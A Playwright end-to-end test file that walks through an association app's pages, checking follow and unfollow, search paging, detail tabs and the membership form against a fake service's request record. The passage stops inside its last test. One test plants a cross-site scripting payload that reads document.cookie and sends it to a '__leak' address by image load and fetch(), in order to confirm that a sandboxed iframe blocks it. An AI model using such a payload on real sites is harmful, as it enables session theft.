/*
 * Walks through the association pages, from the home list to the directory, detail tabs, leaders,
 * roster and membership form, and compares each screen with the requests the fake service
 * recorded. `openHome` signs a user in and waits for the home list; tests then tap their way on or
 * push a route with a record such as `eleven`. The route checks read the app's own navigator
 * through its test hook. A scripted reply serves one request, so it must be set after earlier
 * requests to the same endpoint are over and before the step under test.
 */
import type { Page } from '@playwright/test';
import { homeData } from '../fake-service/endpoints/home';
import { answerRead, expect, pushNamed, seedPrefs, sent, signedIn, test, toast, top, waitForStart, settledForShot, nextFrames, requestsSettled } from './fixtures';

/** A signed-in user who has seen the notice about notifications already. */
const seen = (uid = '1001') => ({ ...signedIn(uid), fristIn: 'true' });
/**
 * The fields as ordered pairs, so a comparison also catches a changed order, an extra field or a
 * repeated one.
 */
const entries = (r: { entries: [string, string | null][] }) => r.entries;

/**
 * Returns once the first association is on screen. Other requests of the home page may still be
 * under way, which is why some tests wait for its news request before they script that endpoint.
 */
async function openHome(page: Page, uid = '1001'): Promise<void> {
  await seedPrefs(page, seen(uid));
  await page.goto('/');
  await waitForStart(page);
  await expect(page.locator('.qlh-home-cell').first()).toBeVisible();
}

/**
 * Reads the name of the last route in the navigator's stack, or null when that route has none. It
 * takes one reading without waiting, so callers poll it after a tap that navigates.
 */
async function topName(page: Page): Promise<string | null> {
  return page.evaluate(() => {
    const nav = (window as unknown as { __qlh: { navigator: { routes: { name?: string }[] } } }).__qlh.navigator;
    return nav.routes[nav.routes.length - 1].name ?? null;
  });
}

/**
 * The names from the bottom of the stack to the top, for checks on what lies under the current
 * page.
 */
async function stackNames(page: Page): Promise<(string | null)[]> {
  return page.evaluate(() => {
    const nav = (window as unknown as { __qlh: { navigator: { routes: { name?: string }[] } } }).__qlh.navigator;
    return nav.routes.map((r) => r.name ?? null);
  });
}

/**
 * The largest colour step between two neighbouring rows of a one-pixel column of the screen, from
 * `top` to `bottom`: a picture that ends in a hard edge shows as one large step.
 */
async function largestRowStep(page: Page, x: number, top: number, bottom: number): Promise<number> {
  // The "css" scale gives one image row per CSS pixel whatever the device's pixel ratio, so the
  // step limit means the same on each screen.
  const shot = await page.screenshot({ clip: { x, y: top, width: 1, height: bottom - top }, scale: 'css' });
  // The picture goes back into the browser as base64, because the canvas there can decode the PNG
  // and hand out its pixels.
  return page.evaluate(async (b64) => {
    const img = new Image();
    img.src = `data:image/png;base64,${b64}`;
    // Drawing before the image is decoded would leave the canvas blank, and a blank column has no
    // steps at all.
    await img.decode();
    const c = document.createElement('canvas');
    c.width = img.width;
    c.height = img.height;
    const g = c.getContext('2d')!;
    g.drawImage(img, 0, 0);
    // Four bytes per pixel and a width of one, so row `y` starts at `y * 4`: row 2 starts at byte
    // 8 and is compared with row 1 at byte 4.
    const d = g.getImageData(0, 0, 1, img.height).data;
    let step = 0;
    for (let y = 1; y < img.height; y++) {
      // Takes the three colour channels and leaves out alpha. Rows of (250, 250, 250) and (240,
      // 249, 250) differ by 10, 1 and 0, which counts as a step of 10.
      for (let k = 0; k < 3; k++) step = Math.max(step, Math.abs(d[y * 4 + k] - d[(y - 1) * 4 + k]));
    }
    return step;
  }, shot.toString('base64'));
}

/**
 * A route record for an association that user 1001 follows and is a certified member of. `follow`
 * is a string and `into` a number.
 */
const eleven = {
  id: '11',
  name: '英国华人商会',
  logo: '/__pictures/home/logo/11.svg',
  detail: ['联络在英华商，促进中英经贸往来', '成立于1998年'],
  follow: '1',
  into: 1,
};
/**
 * The opposite case, neither followed nor joined, used wherever the follow chip or the way to the
 * application must show.
 */
const fourteen = { id: '14', name: '意大利华商总会', logo: '/__pictures/home/logo/14.svg', detail: ['米兰、罗马、佛罗伦萨华商的共同家园'], follow: '0', into: 0 };

test('home → an association: its news, leaders, cards and menu, with the requests it sends', async ({ page, fake }) => {
  await openHome(page);
  await page.locator('.qlh-home-cell').first().click();
  const p = top(page);
  await expect(p.locator('.chm-heading-title').first()).toHaveText('英国华人商会');
  await expect(p.locator('.chm-news')).toHaveCount(3);
  await expect(p.locator('.chm-leader')).toHaveCount(6);
  await expect(p.locator('.chm-menu-item')).toHaveText(['协会介绍', '协会领袖', '成员名单', '新闻公告', '会员分享']);
  await expect(p.locator('.chm-card')).toHaveCount(2);
  await expect(p.locator('.chm-card').first()).toContainText('已关注');
  await expect(p.locator('.chm-card').nth(1)).toContainText('认证会员');
  await settledForShot(page);
  await page.screenshot({ path: 'test-results/chamber-top.png' });
  // The header picture behind the list fades into the page: no edge in the margin beside the cards.
  const body = (await p.locator('.qlh-body').first().boundingBox())!;
  // Looks at a column 4 pixels from the left edge, beside the cards, over 250 rows. On a scale of
  // 0 to 255 a smooth fade moves by less than 4 from row to row, while a hard edge jumps further.
  expect(await largestRowStep(page, 4, body.y + 150, body.y + 400)).toBeLessThan(4);
  // The browser limits the offset to the end of the list, so any large number reaches the bottom.
  await p.locator('.chm-body, .qlh-body').first().evaluate((el) => el.scrollTo(0, 99999));
  await page.screenshot({ path: 'test-results/chamber-bottom.png' });

  // The last request is taken because the home page may have used the same endpoints before. The
  // leaders request carries `index` here, unlike the one of the full leaders list.
  expect(entries(sent(fake, 'chamber_member_list.php').at(-1)!)).toEqual([['uid', '1001'], ['cid', '11'], ['index', '1']]);
  expect(entries(sent(fake, 'chamber_allnews_list.php').at(-1)!)).toEqual([['uid', '1001'], ['cid', '11']]);
  expect(entries(sent(fake, 'square_account_detail.php').at(-1)!)).toEqual([['uid', '1001'], ['cid', '11']]);

  // For a certified member the second card only answers with a toast; the route must not change.
  await p.locator('.chm-card').nth(1).click();
  await expect(toast(page, '你已认证为该商协会成员')).toBeVisible();
  expect(await topName(page)).toBe('/chamber');

  // The follow card opens the introduction: its first section, in a frame as high as its page.
  await p.locator('.chm-card').first().click();
  await expect.poll(() => topName(page)).toBe('/chamberDetail');
  const intro = top(page).locator('iframe.qlh-html-frame');
  // The frame gets its height only after its content has loaded, so the box is polled and a
  // missing one counts as 0.
  await expect.poll(async () => (await intro.boundingBox())?.height ?? 0).toBeGreaterThan(200);
  await settledForShot(page);
  await page.screenshot({ path: 'test-results/chamber-detail-seeded.png' });
  await page.goBack();
  await expect.poll(() => topName(page)).toBe('/chamber');
  await p.locator('.chm-news').nth(2).click();
  await expect.poll(() => topName(page)).toBe('/newsDetail');
  await page.goBack();

  // Another association: none of the first one's content, and its own membership card.
  await page.goBack();
  await page.locator('.qlh-home-cell').nth(3).click();
  const q = top(page);
  await expect(q.locator('.chm-heading-title').first()).toHaveText('意大利华商总会');
  await expect(q.locator('.chm-card').first()).toContainText('去关注');
  await expect(q.locator('.chm-card').nth(1)).toContainText('申请入会');
  await expect(q.locator('.chm-news')).toHaveCount(3);
  // Each title of this association begins with its name, so news left over from the first one
  // would be noticed.
  await expect(q.locator('.chm-news-title').first()).toHaveText(/^意大利华商总会/);
  await expect(q.locator('.chm-leader')).toHaveCount(2);
  await q.locator('.chm-card').nth(1).click();
  await expect.poll(() => topName(page)).toBe('/chamberAlipation');
});

test('an incomplete news item is skipped and the items after it still show', async ({ page, fake }) => {
  const item = (id: string, title: unknown) => ({ id, title, pic: '', compendium: '摘要', time: '2026-04-01 10:00:00', views: '1' });
  await openHome(page);
  // The home page asks for news too. Were its request still to come, it would use up the scripted
  // reply below and the association page would get the ordinary news.
  await expect.poll(() => sent(fake, 'chamber_allnews_list.php').length).toBe(1);
  // Item 2 has a null title and item 3 none, so both are dropped. Item 4's number is shown as the
  // text "7", which leaves three titles in their original order.
  const res = [item('1', '第一条'), item('2', null), { id: '3' }, item('4', 7), item('5', '第五条')];
  fake.script({ endpoint: 'chamber_allnews_list.php', json: { state: 'ok', res } });
  await pushNamed(page, '/chamber', eleven);
  await expect(top(page).locator('.chm-news-title')).toHaveText(['第一条', '7', '第五条']);
});

test('a failed news load says so on the association page, and 重试 fetches the news again', async ({ page, fake }) => {
  await openHome(page);
  await expect.poll(() => sent(fake, 'chamber_allnews_list.php').length).toBe(1);
  fake.script({ endpoint: 'chamber_allnews_list.php', status: 500 });
  await pushNamed(page, '/chamber', eleven);
  const p = top(page);
  await expect(p.locator('.qlh-load-failure')).toBeVisible();
  // The menu still has its five entries, so the failed news do not take the rest of the page with
  // them.
  await expect(p.locator('.chm-menu-item')).toHaveCount(5);
  await p.getByRole('button', { name: '重试' }).click();
  await expect(p.locator('.chm-news')).toHaveCount(3);
  await expect(p.locator('.qlh-load-failure')).toHaveCount(0);
});

test('the followed list: unfollow after the dialog, follow again, and a refusal that changes nothing', async ({ page, fake }) => {
  await openHome(page);
  await page.locator('.qlh-home-mine-head').click();
  await page.getByRole('button', { name: '我的关注' }).click();
  const p = top(page);
  await expect(p.locator('.chm-like-name')).toHaveText(['英国华人商会', '法国华侨华人会', '伦敦华人互助会']);
  await expect(p.locator('.chm-chip')).toHaveText(['已关注', '已关注', '已关注']);
  // Only the first association has a badge; the second, followed as well, has none, so the badge
  // does not come from following.
  await expect(p.locator('.chm-like-row').first().locator('.chm-badge')).toBeVisible();
  await expect(p.locator('.chm-like-row').nth(1).locator('.chm-badge')).toHaveCount(0);
  await page.screenshot({ path: 'test-results/chamber-followed.png' });

  const chip = p.locator('.chm-chip').first();
  await chip.click();
  // The locator is looked up again on each use, so it also serves the second opening of the dialog
  // below.
  const dialog = page.getByRole('dialog').filter({ hasText: '您是否要取消对‘英国华人商会’的关注' });
  await expect(dialog).toBeVisible();
  await page.screenshot({ path: 'test-results/chamber-unfollow-dialog.png' });
  // Without `exact` the text would also match the question itself, which contains the same two
  // characters.
  await dialog.getByText('取消', { exact: true }).click();
  await expect(dialog).toHaveCount(0);
  expect(sent(fake, 'chamber_follow.php')).toHaveLength(0);

  await chip.click();
  await dialog.getByText('确认', { exact: true }).click();
  await expect(toast(page, '已取消关注该社团')).toBeVisible();
  // After unfollowing, the row stays in the list with its chip changed, so it can be followed
  // again from the same place.
  await expect(chip).toHaveText('关注');
  await expect(chip).toHaveClass(/chm-chip-yellow/);
  expect(entries(sent(fake, 'chamber_follow.php')[0])).toEqual([['uid', '1001'], ['cid', '11'], ['state', '0']]);

  // A refusal: the chip stays and a toast says it failed. A tap in the moment after the last one
  // is part of it: the chip says when it answers again.
  fake.script({ endpoint: 'chamber_follow.php', json: { state: 'no', msg: '操作频繁' } });
  await expect(chip).toHaveAttribute('aria-busy', 'false');
  await chip.click();
  await expect(toast(page, '操作失败，请稍后重试')).toBeVisible();
  await expect(chip).toHaveText('关注');
  // The request did go out with state 1 and was refused, so the chip has to follow the service's
  // answer and not the tap.
  expect(entries(sent(fake, 'chamber_follow.php')[1])).toEqual([['uid', '1001'], ['cid', '11'], ['state', '1']]);

  // Follow again, without a dialog, as soon as the chip answers.
  await expect(chip).toHaveAttribute('aria-busy', 'false');
  await chip.click();
  await expect(toast(page, '已关注该社团')).toBeVisible();
  await expect(chip).toHaveText('已关注');
  // The three are the unfollow, the refused follow and the successful one. The cancelled dialog
  // sent nothing.
  expect(sent(fake, 'chamber_follow.php')).toHaveLength(3);

  // The row opens its association with the row's record.
  await p.locator('.chm-like-name').nth(1).click();
  await expect(top(page).locator('.chm-heading-title').first()).toHaveText('法国华侨华人会');
});

test('the list searches "华人", pages on scroll one request at a time, and a new word starts from the first page', async ({ page, fake }) => {
  await openHome(page);
  await page.locator('.qlh-home-search input').fill(' 华人 ');
  await page.getByLabel('搜索').click();
  const p = top(page);
  // The blanks typed around the word on the home page are gone in the field here and in the
  // request.
  await expect(p.locator('.chm-search input')).toHaveValue('华人');
  await expect(p.locator('.chm-cell')).toHaveCount(15);
  // A first page is asked for with `index`, the further pages with `pn`. The filter on `pn` below
  // relies on this difference.
  expect(entries(sent(fake, 'chamber_list.php').at(-1)!)).toEqual([['search', '华人'], ['uid', '1001'], ['index', '1']]);
  await page.screenshot({ path: 'test-results/chamber-list.png' });

  // The further page travels slowly; scrolling on meanwhile asks nothing more.
  fake.script({ endpoint: 'chamber_list.php', delayMs: 800 });
  const scroller = p.locator('.chm-list-scroll');
  // Reaches the end and moves 40 pixels back up, four times over, while the delayed page is still
  // on its way. Each pass could set off another request if a running one did not hold it back.
  for (let i = 0; i < 4; i++) {
    await scroller.evaluate((el) => el.scrollTo(0, el.scrollHeight));
    await scroller.evaluate((el) => el.scrollTo(0, el.scrollHeight - el.clientHeight - 40));
  }
  // The 15 rows of the first page and 5 appended ones; a page added twice would give more.
  await expect(p.locator('.chm-cell')).toHaveCount(20);
  const pages = () => sent(fake, 'chamber_list.php').filter((r) => r.params.pn !== undefined);
  expect(pages().map(entries)).toEqual([[['pn', '0'], ['uid', '1001'], ['search', '华人']]]);
  await expect(p.locator('.chm-cell-name').last()).toHaveText('希腊华人华侨联合总会');

  // Past the end: "res" absent, nothing appended and the offset kept.
  await scroller.evaluate((el) => el.scrollTo(0, el.scrollHeight));
  await expect.poll(() => pages().length).toBe(2);
  // The offset grew from 0 to 15 with the page that arrived. This request comes back without rows,
  // so the offset must not move on.
  expect(pages()[1].params.pn).toBe('15');
  // Leaves the end and returns to it, so that the list asks once more and shows which offset it
  // kept.
  await scroller.evaluate((el) => el.scrollTo(0, 0));
  await scroller.evaluate((el) => el.scrollTo(0, el.scrollHeight));
  await expect.poll(() => pages().length).toBe(3);
  expect(pages()[2].params.pn).toBe('15');
  await expect(p.locator('.chm-cell')).toHaveCount(20);

  // A new word: its first page replaces the list and its further pages start at 0 again.
  await p.locator('.chm-search input').fill('商会');
  await p.getByLabel('搜索').click();
  // Exactly the four matches, so none of the 20 rows of the earlier word may stay above or below
  // them.
  await expect(p.locator('.chm-cell')).toHaveCount(4);
  await expect(p.locator('.chm-cell-name').first()).toHaveText('英国华人商会');
  await p.locator('.chm-cell').nth(1).click();
  await expect(top(page).locator('.chm-heading-title').first()).toHaveText('德国中国商会');
});

test('the detail tabs: news, leaders, members and the introduction in a frame sized to it that its scripts cannot leave', async ({ page, fake }) => {
  await openHome(page);
  // Puts a cookie on the app's page, so that the framed content has something it could try to
  // read.
  await page.evaluate(() => (document.cookie = 'qlh_session=s3cret; path=/'));
  // The address lies on the fake service itself, so any request made from inside the frame would
  // show up in its record.
  const leak = `${fake.url}__leak`;
  // Four things the framed content tries: setting a variable on the parent page, sending the
  // cookie from a script, doing the same from an image's error handler, and leading elsewhere
  // through a link. The 800 pixel block gives the frame a known minimum height.
  const hostile =
    `<div style="height:800px">协会简介</div>` +
    `<script>parent.__qlhPwned = 1; new Image().src = '${leak}?c=' + encodeURIComponent(document.cookie);</script>` +
    `<img src="x" onerror="parent.__qlhPwned = 2; fetch('${leak}?e=' + document.cookie)">` +
    `<a href="${leak}?link" id="lnk">链接</a>`;
  const sections = { state: 'ok', res: [{ title: '协会简介', content: hostile }, { title: '协会章程', content: '<p>第一章</p>' }, { title: '组织架构', content: '<p>会长</p>' }, { title: '入会须知', content: '<p>须知</p>' }] };
  fake.script({ endpoint: 'chamber_association_list.php', json: sections });
  // Tabs 1 to 3 are news, leaders and members, so 4 opens on the first section, and four sections
  // make seven tabs.
  await pushNamed(page, '/chamberDetail', { ...eleven, tabbar: 4 });
  const p = top(page);
  const frame = p.locator('iframe.qlh-html-frame');
  await expect(frame).toBeVisible();
  await expect(p.locator('.chm-tab')).toHaveText(['新闻公告', '协会领袖', '成员名单', '协会简介', '协会章程', '组织架构', '入会须知']);
  await expect(p.locator('.chm-tab-on')).toHaveText('协会简介');
  await expect.poll(async () => (await frame.boundingBox())?.height ?? 0).toBeGreaterThan(800);
  // A frame filled through `srcdoc` has this fixed address, which is how it is told apart from the
  // page's main frame.
  const inner = page.frames().find((f) => f.url().startsWith('about:srcdoc'))!;
  const scrollHeight = await inner.evaluate(() => document.body.scrollHeight);
  // The frame is 30 pixels higher than its content. A precision of 0 allows a difference of less
  // than half a pixel.
  expect((await frame.boundingBox())!.height).toBeCloseTo(scrollHeight + 30, 0);
  // With `allow-scripts` alone the frame runs its scripts, for instance to report its height, but
  // has an origin of its own and cannot reach the parent's variables or cookies. Adding
  // `allow-same-origin` would undo that.
  await expect(frame).toHaveAttribute('sandbox', 'allow-scripts');
  await page.screenshot({ path: 'test-results/chamber-detail-intro.png' });
  await inner.locator('#lnk').click();
  // A request that must not happen cannot be awaited, so the page is given time to draw and finish
  // its traffic before the record is read.
  await nextFrames(page);
  await requestsSettled(page, fake);
  expect(await page.evaluate(() => (window as unknown as { __qlhPwned?: number }).__qlhPwned)).toBeUndefined();
  expect(fake.requests().filter((r) => r.path.includes('__leak'))).toHaveLength(0);
  expect(await topName(page)).toBe('/chamberDetail');
  await p.locator('.chm-detail-scroll').evaluate((el) => el.scrollTo(0, 0));

  // Follow chip: the record of this association, a tap sends state 0 and asks for the record again.
  const chip = p.locator('.chm-chip');
  await expect(chip).toHaveText('已关注');
  // Only requests that name this association by `id` are counted, so listings of the directory do
  // not disturb the comparison. One tap must add exactly one.
  const before = sent(fake, 'chamber_list.php').filter((r) => r.params.id === '11').length;
  await chip.click();
  await expect(chip).toHaveText('关注');
  expect(entries(sent(fake, 'chamber_follow.php')[0])).toEqual([['uid', '1001'], ['cid', '11'], ['state', '0']]);
  expect(sent(fake, 'chamber_list.php').filter((r) => r.params.id === '11').length).toBe(before + 1);

  await p.locator('.chm-tab', { hasText: '新闻公告' }).click();
  await expect(p.locator('.chm-dnews')).toHaveCount(3);
  await expect(p.locator('.chm-dnews-meta').first()).toContainText('2026-04-28');
  // The rows show the date alone; the time of day in the record is cut off.
  await expect(p.locator('.chm-dnews-meta').first()).not.toContainText('10:15');
  await page.screenshot({ path: 'test-results/chamber-detail-news.png' });
  await p.locator('.chm-tab', { hasText: '协会章程' }).click();
  await expect(p.locator('.chm-tab-on')).toHaveText('协会章程');
  await expect(frame).toBeVisible();
  // This tab opens a page of its own and does not switch the panel, so after going back the tab
  // chosen before it is still selected.
  await p.locator('.chm-tab', { hasText: '成员名单' }).click();
  await expect.poll(() => topName(page)).toBe('/chamberUserList');
  await page.goBack();
  await expect(p.locator('.chm-tab-on')).toHaveText('协会章程');

  // Opened on the leaders and the members tabs.
  await page.goBack();
  await pushNamed(page, '/chamberDetail', { ...fourteen, tabbar: 2 });
  const q = top(page);
  await expect(q.locator('.chm-leader')).toHaveCount(2);
  // Another association never shows the first one's follow state.
  await expect(q.locator('.chm-chip')).toHaveText('关注');
  await expect(q.locator('.chm-chip')).toHaveClass(/chm-chip-yellow/);
  // A user who has not joined 14 sees no tab row here but the bar leading to the application. For
  // 11 the same opening does show the tabs.
  await expect(q.locator('.chm-tabs')).toHaveCount(0);
  await expect(page.locator('.chm-joinbar')).toBeVisible();
  await page.screenshot({ path: 'test-results/chamber-detail-leaders.png' });
  await q.locator('.chm-leader').first().click();
  await expect.poll(() => topName(page)).toBe('/chamberLeaderInfo');
  await page.goBack();
  await page.goBack();
  await pushNamed(page, '/chamberDetail', { ...fourteen, tabbar: 3 });
  await expect(top(page).locator('.chm-panel-empty')).toBeVisible();
  await top(page).locator('.chm-joinbar').click();
  await expect.poll(() => topName(page)).toBe('/chamberAlipation');
});

test('a leader page shows the association in its bar and the description in a frame', async ({ page, fake }) => {
  await openHome(page);
  await pushNamed(page, '/chamber', eleven);
  await top(page).locator('.chm-leader').nth(1).click();
  const p = top(page);
  await expect(p.locator('.chm-leader-title')).toHaveText('英国华人商会');
  // The expected name is read from the fake's data, so the check holds when the seeded name
  // changes.
  await expect(p.locator('.chm-head-name')).toHaveText(homeData(fake.state).leaders.find((l) => l.id === '701')!.name_cn);
  await expect(p.locator('.chm-head-intro')).toHaveText(/^常务副会长/);
  const frame = p.locator('iframe.qlh-html-frame');
  await expect(frame).toBeVisible();
  await expect.poll(async () => (await frame.boundingBox())?.height ?? 0).toBeGreaterThan(60);
  const inner = page.frames().find((f) => f.url().startsWith('about:srcdoc'))!;
  await expect(inner.locator('body')).toContainText('常务副会长，长期致力于侨社服务。');
  // One leader is asked for by `id`, while the lists ask the same endpoint by `cid`.
  expect(entries(sent(fake, 'chamber_member_list.php').at(-1)!)).toEqual([['uid', '1001'], ['id', '701']]);
  await page.screenshot({ path: 'test-results/chamber-leader.png' });
});

test('the leaders list and the roster, with the join bar only for a user who may apply', async ({ page, fake }) => {
  await openHome(page);
  await pushNamed(page, '/chamber', eleven);
  await top(page).locator('.chm-menu-item', { hasText: '协会领袖' }).click();
  let p = top(page);
  await expect(p.locator('.qlh-appbar')).toContainText('英国华人商会协会领袖');
  await expect(p.locator('.chm-tile')).toHaveCount(6);
  // The first of these requests belongs to the association page and the second to this list.
  // Before it has been sent, a missing join bar would prove nothing, as the membership is not
  // known yet.
  await expect.poll(() => sent(fake, 'square_account_detail.php').length).toBeGreaterThan(1);
  await expect(p.locator('.chm-joinbar')).toHaveCount(0);
  expect(entries(sent(fake, 'chamber_member_list.php').at(-1)!)).toEqual([['uid', '1001'], ['cid', '11']]);
  await page.screenshot({ path: 'test-results/chamber-leaders.png' });
  await page.goBack();

  await top(page).locator('.chm-menu-item', { hasText: '成员名单' }).click();
  p = top(page);
  await expect(p.locator('.qlh-appbar')).toContainText('英国华人商会名册');
  await expect(p.locator('.chm-pos-head')).toHaveText(['会长', '副会长', '秘书长', '理事', '会员']);
  // Tapping a position heading unfolds its members; the second heading has three.
  await p.locator('.chm-pos-head').nth(1).click();
  await expect(p.locator('.chm-pos-list li')).toHaveCount(3);
  expect(entries(sent(fake, 'chamber_position_list.php').at(-1)!)).toEqual([['uid', '1001'], ['cid', '11']]);
  await page.screenshot({ path: 'test-results/chamber-roster.png' });
  await page.goBack();
  await page.goBack();

  // Not a member: the bar shows on both, and leads to the application with the record.
  await pushNamed(page, '/chamberUserList', fourteen);
  // Pushed directly with the record of 14, so the bar cannot depend on having come through the
  // association page.
  await expect(top(page).locator('.chm-joinbar')).toBeVisible();
  await page.goBack();
  await pushNamed(page, '/chamberLeaderList', fourteen);
  await expect(top(page).locator('.chm-tile')).toHaveCount(2);
  await top(page).locator('.chm-joinbar').click();
  await expect.poll(() => topName(page)).toBe('/chamberAlipation');
});

test('the membership application is checked, sent once with every field, and lands on the association page', async ({ page, fake }) => {
  await openHome(page);
  await page.locator('.qlh-home-cell').nth(3).click();
  await top(page).locator('.chm-card', { hasText: '申请入会' }).click();
  const p = top(page);
  await expect(p.locator('.qlh-appbar')).toContainText('入会申请');
  const submit = p.locator('.chm-submitbar');
  // Finds an input by the label text of its field, the way a user would.
  const field = (label: string) => p.locator('.chm-field', { hasText: label }).locator('input');

  // With everything empty the name is the first complaint; the phone number is checked only once a
  // name is there.
  await submit.click();
  await expect(toast(page, '名字不能为空')).toBeVisible();
  await field('名字').fill('王小明');
  await field('手机').fill('123456');
  await submit.click();
  await expect(toast(page, '请填写正确的联系方式')).toBeVisible();
  expect(sent(fake, 'chamber_application.php')).toHaveLength(0);

  await field('手机').fill('');
  await field('手机').evaluate((el: HTMLInputElement) => {
    el.focus();
  });
  // `fill` sets the value directly, while inserted text goes through the browser's own text input,
  // where a length limit takes effect. The 20 characters are cut to 16, which keeps the blank
  // after "900123".
  await page.keyboard.insertText('+44 7700 900123 4567');
  await expect(field('手机')).toHaveValue('+44 7700 900123 ');
  await field('邮箱').fill('ming@example.com');
  await field('地址').fill('伦敦 Camden');
  await p.getByText('女', { exact: true }).click();
  await page.screenshot({ path: 'test-results/chamber-apply.png' });

  // Keeps the first request open for a second, so further taps fall into the time when a second
  // one could be sent.
  fake.script({ endpoint: 'chamber_application.php', delayMs: 1000 });
  // Three clicks in one go inside the page leave no time for an answer to arrive between them.
  // Separate Playwright clicks would each wait for the button to be ready.
  await submit.evaluate((el: HTMLElement) => {
    el.click();
    el.click();
    el.click();
  });
  await expect(toast(page, '您的申请已提交')).toBeVisible();
  expect(sent(fake, 'chamber_application.php')).toHaveLength(1);
  // Optional fields left empty are still sent, as empty strings. The choice 女 becomes "2", and the
  // telephone number keeps its trailing blank.
  expect(entries(sent(fake, 'chamber_application.php')[0])).toEqual([
    ['uid', '1001'],
    ['cid', '14'],
    ['name_cn', '王小明'],
    ['name_en', ''],
    ['sex', '2'],
    ['tel', '+44 7700 900123 '],
    ['email', 'ming@example.com'],
    ['birthday', ''],
    ['address', '伦敦 Camden'],
  ]);
  // Replaced by the association page; the one that opened the form stays under it.
  await expect.poll(() => stackNames(page)).toEqual(['/', '/chamber', '/chamber']);
  await expect(top(page).locator('.chm-heading-title').first()).toHaveText('意大利华商总会');
  // Under review now: neither the application card nor the certified one.
  await expect.poll(() => sent(fake, 'square_account_detail.php').length).toBe(2);
  // Only the follow card remains. The wait above for the second membership request keeps this from
  // passing or failing on the state before the application.
  await expect(top(page).locator('.chm-card')).toHaveCount(1);
});

test('an application for a certified member is refused and the form stays as filled', async ({ page, fake }) => {
  await openHome(page);
  await pushNamed(page, '/chamberAlipation', eleven);
  const p = top(page);
  const field = (label: string) => p.locator('.chm-field', { hasText: label }).locator('input');
  await field('名字').fill('张三');
  await field('手机').fill('13800000000');
  await p.locator('.chm-submitbar').click();
  await expect.poll(() => sent(fake, 'chamber_application.php').length).toBe(1);
  // The button must answer again after a refusal, otherwise the user could not correct the form
  // and resend it.
  await expect(p.locator('.chm-submitbar')).toBeEnabled();
  // The service's own reason, not silence.
  await expect(toast(page, '您已是该商协会认证会员')).toBeVisible();
  await expect(toast(page, '您的申请已提交')).toHaveCount(0);
  expect(await topName(page)).toBe('/chamberAlipation');
  await expect(field('名字')).toHaveValue('张三');
});

test('a refused or failed application that names no reason says the form was not sent', async ({ page, fake }) => {
  await openHome(page);
  await pushNamed(page, '/chamberAlipation', fourteen);
  const p = top(page);
  await p.locator('.chm-field', { hasText: '名字' }).locator('input').fill('张三');
  await p.locator('.chm-field', { hasText: '手机' }).locator('input').fill('13800000000');
  // No `msg` in the reply, so the page has to fall back on its own sentence, where the test above
  // saw the service's reason.
  fake.script({ endpoint: 'chamber_application.php', json: { state: 'no' } });
  await p.locator('.chm-submitbar').click();
  await expect(toast(page, '提交失败，请稍后重试')).toBeVisible();
  expect(await topName(page)).toBe('/chamberAlipation');
});

test('the detail page: a spinner, then the failure line with 重试 when its record fails, and 重试 fills the page', async ({ page, fake }) => {
  await openHome(page);
  // The delay keeps the request open long enough to see the spinner before the failure takes its
  // place.
  fake.script({ endpoint: 'chamber_list.php', status: 500, delayMs: 600 });
  await pushNamed(page, '/chamberDetail', { ...eleven, tabbar: 1 });
  const p = top(page);
  // The name comes from the route's record and is there before any answer has arrived.
  await expect(p.locator('.chm-head-name')).toHaveText('英国华人商会');
  await expect(p.locator('.qlh-loading').first()).toBeVisible();
  await p.locator('.qlh-loading').first().screenshot({ path: 'test-results/chamber-detail-loading.png' });
  // While loading, the page must not claim that there is no news.
  await expect(p.getByText('暂无新闻公告')).toHaveCount(0);
  await expect(p.locator('.qlh-load-failure')).toBeVisible();
  await expect(p.locator('.chm-tabs')).toHaveCount(0);
  await settledForShot(page);
  await page.screenshot({ path: 'test-results/chamber-detail-failed.png' });
  await p.getByRole('button', { name: '重试' }).click();
  await expect(p.locator('.qlh-load-failure')).toHaveCount(0);
  await expect(p.locator('.chm-tab-on')).toHaveText('新闻公告');
  await expect(p.locator('.chm-dnews')).toHaveCount(3);
  await expect(p.locator('.chm-chip')).toHaveText('已关注');
});

test('the detail news tab: loading, failed and empty are three different things', async ({ page, fake }) => {
  await openHome(page);
  // Lets the home page's own news request pass first, so that the scripted failure is left for the
  // detail page.
  await expect.poll(() => sent(fake, 'chamber_allnews_list.php').length).toBe(1);
  fake.script({ endpoint: 'chamber_allnews_list.php', status: 500, delayMs: 600 });
  await pushNamed(page, '/chamberDetail', { ...eleven, tabbar: 1 });
  const p = top(page);
  const panel = p.locator('.chm-panel');
  await expect(panel.locator('.qlh-loading')).toBeVisible();
  await expect(p.getByText('暂无新闻公告')).toHaveCount(0);
  await expect(panel.locator('.qlh-load-failure')).toBeVisible();
  await expect(p.getByText('暂无新闻公告')).toHaveCount(0);
  await settledForShot(page);
  await page.screenshot({ path: 'test-results/chamber-detail-news-failed.png' });
  // The retry now gets a successful but empty list, the one case in which the empty text may
  // appear.
  fake.script({ endpoint: 'chamber_allnews_list.php', json: { state: 'ok', res: [] } });
  await panel.getByRole('button', { name: '重试' }).click();
  await expect(p.getByText('暂无新闻公告')).toBeVisible();
  // An item without a summary is a row here: the rows show none.
  await page.goBack();
  fake.script({ endpoint: 'chamber_allnews_list.php', json: { state: 'ok', res: [{ id: '9', title: '无摘要的公告', time: '2026-05-01 09:00:00', views: '3', pic: '' }] } });
  await pushNamed(page, '/chamberDetail', { ...eleven, tabbar: 1 });
  await expect(top(page).locator('.chm-dnews-title')).toHaveText(['无摘要的公告']);
});

test('opened on the leaders or the members tab, the tab row shows that label selected', async ({ page }) => {
  await openHome(page);
  for (const [tabbar, label] of [[2, '协会领袖'], [3, '成员名单']] as const) {
    await pushNamed(page, '/chamberDetail', { ...eleven, tabbar });
    const p = top(page);
    await expect(p.locator('.chm-tabs')).toBeVisible();
    await expect(p.locator('.chm-tab-on')).toHaveText(label);
    if (tabbar === 2) await page.screenshot({ path: 'test-results/chamber-detail-tab-leaders.png' });
    // Goes back to the home page each time, so the next label is checked on a newly opened page
    // and not on one that switched tabs.
    await page.goBack();
  }
});

test('a double tap on 关注 sends one request and leaves the chip followed', async ({ page, fake }) => {
  await openHome(page);
  await pushNamed(page, '/chamberDetail', { ...fourteen, tabbar: 1 });
  const chip = top(page).locator('.chm-chip');
  await expect(chip).toHaveClass(/chm-chip-yellow/);
  // The second tap lands while the first request is still open. If it counted, it would either
  // send state 1 again or undo the follow with state 0.
  fake.script({ endpoint: 'chamber_follow.php', delayMs: 400 });
  await chip.dblclick();
  await expect(chip).toHaveText('已关注');
  // Waits until nothing is under way, so a late second request would still be in the comparison.
  await requestsSettled(page, fake);
